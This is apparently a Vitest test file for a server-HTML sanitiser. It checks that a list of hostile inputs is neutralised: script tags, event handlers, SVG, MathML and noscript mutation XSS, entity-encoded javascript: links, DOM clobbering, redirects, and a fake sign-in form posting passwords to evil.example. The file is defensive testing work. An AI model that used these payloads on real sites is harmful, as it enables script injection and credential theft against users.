import { afterEach, describe, expect, it } from 'vitest'
import { urlScheme } from '@/platform/links'
import { sanitizeHtml, type MarkupProfile } from './serverHtml'

const RUN = 'window.__hacked = 1'

// The payloads of the security review: each tried to draw a control, restyle
// the app, shadow a global, run script or leave the page.
const HOSTILE: [string, string][] = [
  ['a page-wide style sheet', '<style>ion-header { background: red !important }</style><p>Notice</p>'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/app.css"><p>Notice</p>'],
  [
    'a sign-in form posting elsewhere',
    '<form action="https://evil.example/steal" method="post"><h1>Your session has expired. Sign in again</h1>' +
      '<input name="password" type="password"><button type="submit">Sign in</button></form>',
  ],
  ['a bare input', '<p>PIN <input type="password" autofocus></p>'],
  ['a bare button', '<button formaction="https://evil.example/x" onclick="' + RUN + '">Continue</button>'],
  ['a select and a text area', '<select><option>1</option></select><textarea>hello</textarea>'],
  ['a script', `<p>Hi</p><script>${RUN}</script>`],
  ['an event handler', `<img src="x.png" onerror="${RUN}"><p onmouseover="${RUN}">x</p>`],
  ['an SVG mutation', `<svg><p><style><img src=x onerror="${RUN}"></style></p></svg>`],
  ['a MathML mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['a noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['a template', `<template><img src=x onerror="${RUN}"></template>`],
  [
    'DOM clobbering',
    '<img name="getElementById" src="a.png"><a id="location" name="cookie" href="https://school.example">x</a>' +
      '<form name="body"></form><div id="app" class="fixed inset-0">Over the app</div>',
  ],
  ['data attributes', '<p data-server-markup="" data-testid="login-submit">x</p>'],
  ['an entity-encoded javascript: link', `<a href="&#106;&#97;vascript:${RUN}">x</a>`],
  ['a javascript: link split by an encoded tab', `<a href="jav&#x09;ascript:${RUN}">x</a>`],
  ['a javascript: link with an encoded colon', `<a href="javascript&colon;${RUN}">x</a>`],
  ['a vbscript: link', '<a href="VBScript:msgbox(1)">x</a>'],
  ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['a data: page image', '<img src="data:text/html;base64,PHNjcmlwdD4=">'],
  ['a base address', '<base href="https://evil.example/"><a href="/news">News</a>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['an iframe with srcdoc', `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['a link target', '<a href="https://school.example" target="_top">x</a>'],
]

const FORBIDDEN = 'style, link, form, input, button, select, textarea, option, script, svg, math, template, noscript, iframe, base, meta, object, embed'
const FORBIDDEN_ATTRIBUTE = /^(on|data-)|^(id|name|class|target|srcdoc|formaction|action|autofocus)$/i
const SAFE_SCHEMES = new Set(['http', 'https', 'mailto', 'tel', 'sms'])

function parse(html: string): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = html
  return host
}

afterEach(() => {
  delete (window as { __hacked?: number }).__hacked
  document.body.innerHTML = ''
})

describe('the server markup sanitiser', () => {
  describe.each<MarkupProfile>(['content', 'form-text'])('with the %s profile', (profile) => {
    it.each(HOSTILE)('defuses %s', (_case, payload) => {
      const out = sanitizeHtml(payload, profile)
      const tree = parse(out)

      expect(tree.querySelector(FORBIDDEN), out).toBeNull()
      for (const element of tree.querySelectorAll('*')) {
        for (const attribute of element.attributes) {
          expect(attribute.name, out).not.toMatch(FORBIDDEN_ATTRIBUTE)
          if (attribute.name === 'href' || attribute.name === 'src') {
            const scheme = urlScheme(attribute.value)
            const image = attribute.name === 'src' && /^data:image\//i.test(attribute.value)
            expect(scheme === null || SAFE_SCHEMES.has(scheme) || image, `${attribute.name}=${attribute.value}`).toBe(true)
          }
        }
      }
      // The lure text goes with the form it belonged to.
      expect(out).not.toContain('session has expired')
      // Placed in a live document, nothing of it runs.
      document.body.innerHTML = out
      expect((window as { __hacked?: number }).__hacked).toBeUndefined()
    })
  })

  it('keeps what a module page shows', () => {
    const tree = parse(
      sanitizeHtml(
        '<h2>Excursion</h2><p style="color: red; position: fixed">Bring <strong>a hat</strong></p>' +
          '<table><tr><td>Mon</td></tr></table><img src="https://cdn.example/a.png" alt="Bus"><a href="/news/1">News</a>',
      ),
    )
    expect(tree.querySelector('h2')?.textContent).toBe('Excursion')
    expect(tree.querySelector('p')?.getAttribute('style')).toBe('color: red')
    expect(tree.querySelector('td')?.textContent).toBe('Mon')
    expect(tree.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png')
    expect(tree.querySelector('a')?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('keeps only emphasis, lists, links and line breaks in a form text', () => {
    const tree = parse(
      sanitizeHtml(
        '<h1>Big</h1><p style="color: red">I agree to the <a href="https://school.example/terms">terms</a></p>' +
          '<ul><li><em>one</em></li></ul>line<br>break<strong>!</strong><img src="https://cdn.example/a.png"><table><tr><td>cell</td></tr></table>',
        'form-text',
      ),
    )
    expect([...tree.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual(['p', 'a', 'ul', 'li', 'em', 'br', 'strong'])
    expect(tree.querySelector('p')?.hasAttribute('style')).toBe(false)
    expect(tree.querySelector('a')?.getAttribute('href')).toBe('https://school.example/terms')
    // The text of what goes stays readable.
    expect(tree.textContent).toContain('Big')
    expect(tree.textContent).toContain('cell')
  })

  it.each([null, undefined, 42, {}, ''])('gives nothing for %j', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})
